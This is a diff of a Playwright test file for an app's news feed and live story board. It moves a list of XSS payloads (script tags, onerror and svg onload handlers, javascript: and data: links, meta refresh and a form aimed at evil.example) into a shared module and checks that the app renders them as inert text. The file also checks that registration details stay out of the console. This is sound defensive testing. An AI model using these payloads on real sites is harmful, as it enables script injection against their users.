@@ -1,26 +1,15 @@
 import { expect, test, type Page } from '@playwright/test';
 
-import { openApp } from './helpers';
-
-/** Markup a hostile or broken feed could send; none of it may run, load or open anything. */
-const hostileNews = [
-  '<p>Hostile story opening.</p>',
-  '<script>window.__pwned = "script"</script>',
-  // A web picture may load; its event attribute may not run.
-  '<img src="https://pictures.example/a.png" onerror="window.__pwned = \'onerror\'">',
-  '<p><a href="javascript:window.__pwned = \'js-link\'">js link</a></p>',
-  '<p><a href="JaVaScRiPt&colon;window.__pwned = \'encoded\'">encoded link</a></p>',
-  '<p><a href="data:text/html,<script>opener.__pwned = \'data\'</script>">data link</a></p>',
-  '<iframe src="javascript:parent.__pwned = \'iframe\'"></iframe>',
-  '<svg onload="window.__pwned = \'svg\'"><circle r="5"></circle></svg>',
-  '<p style="position:fixed;inset:0;background:red;z-index:99" onclick="window.__pwned = \'overlay\'">overlay text</p>',
-  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
-  '<base href="https://evil.example/">',
-  '<form action="https://evil.example/"><input name="q"><button>Send</button></form>',
-  '<style>body { display: none }</style>',
-  '<object data="https://evil.example/x.swf"></object>',
-  '<p>Hostile story end.</p>',
-];
+import { configDefaults } from '../src/configDefaults';
+import {
+  escapedHostileLinkText,
+  escapedHostileMarkup,
+  hostileLinkTexts,
+  hostileMarkup,
+} from '../test/hostileMarkup';
+import { openLiveMatch, setFaults } from './feedHelpers';
+import { backendUrl, openApp } from './helpers';
+import { saveScreenshot } from './screenshot';
 
 const hostileTitle = 'Hostile markup story';
 
@@ -66,7 +55,7 @@ test('hostile markup in a news story is drawn as text and runs, loads and opens 
 }) => {
   await page.route('**/webservices/news/**', async (route) => {
     const reply = (await (await route.fetch()).json()) as { data: Record<string, unknown>[] };
-    reply.data[0] = { ...reply.data[0], title: hostileTitle, content: hostileNews };
+    reply.data[0] = { ...reply.data[0], title: hostileTitle, content: hostileMarkup };
     await route.fulfill({ json: reply });
   });
   const seen = watch(page);
@@ -88,7 +77,7 @@ test('hostile markup in a news story is drawn as text and runs, loads and opens 
   expect(await overlay.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
 
   // Refused links are plain text: tapping them does nothing.
-  for (const text of ['js link', 'encoded link', 'data link']) {
+  for (const text of hostileLinkTexts) {
     const link = story.getByText(text);
     await expect(link).toBeVisible();
     expect(await story.getByRole('link', { name: text }).count()).toBe(0);
@@ -125,4 +114,135 @@ test('hostile links in the promotion and the banner ads are refused', async ({ p
     await banner.click({ force: true });
   }
   await expectNothingRan(page, seen, startUrl);
+});
+
+/** The live record the demo backend sends for one match now. */
+async function liveReply(matchId: string): Promise<{ data: Record<string, unknown> }> {
+  const reply = await fetch(
+    `${backendUrl()}/webservices/liveMatch/${configDefaults.apiKeySuffix}`,
+    {
+      method: 'POST',
+      headers: { 'Content-Type': 'application/x-www-form-urlencoded' },
+      body: new URLSearchParams({ match_id: matchId }).toString(),
+    },
+  );
+  return (await reply.json()) as { data: Record<string, unknown> };
+}
+
+test.describe('the story board of the LIVE tab', () => {
+  test.afterEach(() => setFaults([]));
+
+  test('hostile markup in the live record, plain or escaped, is drawn as text and runs, loads and opens nothing', async ({
+    page,
+  }, testInfo) => {
+    await page.addInitScript(() => {
+      const w = window as unknown as { __opened: string[] };
+      w.__opened = [];
+      window.open = (url?: string | URL) => {
+        w.__opened.push(String(url));
+        return null;
+      };
+    });
+    const seen = watch(page);
+    const { match, tab } = await openLiveMatch(page);
+    const matchId = String(match.match_id);
+    // From now on the backend answers this match's live record with the hostile session.
+    const reply = await liveReply(matchId);
+    reply.data.session = [...hostileMarkup, ...escapedHostileMarkup].join('<br>');
+    await setFaults([{ endpoint: 'liveMatch', matchId, body: reply }]);
+
+    const board = tab.getByTestId('story-board');
+    await expect(board.getByText('Hostile story opening.')).toBeVisible();
+    await expect(board.getByText('Hostile story end.')).toBeVisible();
+    expect(
+      await board
+        .locator('script, iframe, frame, object, embed, svg, form, input, style, meta, base')
+        .count(),
+    ).toBe(0);
+    await expect(board.getByText(/__pwned/)).toHaveCount(0);
+    // Nowhere on the page: an event attribute, or a link or source that runs or carries code.
+    expect(
+      await page.evaluate(() =>
+        [...document.querySelectorAll('*')].flatMap((el) =>
+          [...el.attributes]
+            .filter(
+              (a) =>
+                a.name.startsWith('on') ||
+                (['href', 'src', 'action', 'formaction', 'srcdoc'].includes(a.name) &&
+                  /^\s*(javascript|data|vbscript):/i.test(a.value)),
+            )
+            .map((a) => `${el.tagName} ${a.name}`),
+        ),
+      ),
+    ).toEqual([]);
+    const overlay = board.getByText('overlay text');
+    await overlay.scrollIntoViewIfNeeded();
+    await saveScreenshot(page, testInfo, 'story-board-hostile.png');
+    await expect(overlay).toBeVisible();
+    expect(await overlay.evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed');
+
+    for (const text of [...hostileLinkTexts, escapedHostileLinkText]) {
+      const link = board.getByText(text);
+      await link.scrollIntoViewIfNeeded();
+      await expect(link).toBeVisible();
+      expect(await board.getByRole('link', { name: text }).count()).toBe(0);
+      await link.click();
+    }
+    await expectNothingRan(page, seen, page.url());
+    expect(
+      await page.evaluate(() => (window as unknown as { __opened: string[] }).__opened),
+    ).toEqual([]);
+  });
+});
+
+test('registering, refused, failed or kept, prints none of the name, e-mail or number to the console', async ({
+  page,
+}) => {
+  const fan = {
+    name: 'Quillon Vetch',
+    email: 'quillon.vetch@sentinel.example',
+    number: '9071864235',
+  };
+  const printed: string[] = [];
+  page.on('console', (message) => printed.push(`${message.type()}: ${message.text()}`));
+  page.on('pageerror', (error) => printed.push(`pageerror: ${error.message}`));
+  const openRegistration = async () => {
+    await openApp(page);
+    await page.getByRole('tab', { name: 'More' }).click();
+    await page.getByRole('button', { name: 'Register for Prediction' }).click();
+    await expect(page.getByText('For Predictions Register here !')).toBeVisible();
+  };
+  const submit = async (email: string) => {
+    await page.getByLabel('NAME', { exact: true }).fill(fan.name);
+    await page.getByLabel('EMAIL', { exact: true }).fill(email);
+    await page.getByLabel('MOBILE NUMBER', { exact: true }).fill(fan.number);
+    await page.getByRole('button', { name: 'Submit' }).click();
+  };
+
+  await openRegistration();
+  await submit('quillon.vetch');
+  await expect(page.getByText('Enter valid email')).toBeVisible();
+
+  // The database refuses the write: nothing is remembered, and the debug log says so.
+  await page.route('**/rtdb/shared/TRVK/Users.json*', (route) =>
+    route.fulfill({ status: 500, contentType: 'application/json', body: '{"error":"Down"}' }),
+  );
+  await submit(fan.email);
+  await expect.poll(() => printed.join('\n')).toMatch(/Registration was not saved/);
+  await expect(page.getByText('Login Successful')).toHaveCount(0);
+  await page.unroute('**/rtdb/shared/TRVK/Users.json*');
+
+  await submit(fan.email);
+  await expect(page.getByText('Login Successful')).toBeVisible();
+  await page.getByText('OK', { exact: true }).click();
+  await expect(page.getByText(/You are Logged in as :/)).toContainText(fan.name);
+  // A new start reads the name back from the phone's preferences.
+  await openRegistration();
+  await expect(page.getByText(/You are Logged in as :/)).toContainText(fan.name);
+
+  const output = printed.join('\n');
+  for (const value of [fan.name, ...fan.name.split(' '), fan.email, fan.number]) {
+    expect(output, `"${value}" in the console`).not.toContain(value);
+  }
+  expect(output).not.toContain(encodeURIComponent(fan.email));
 });
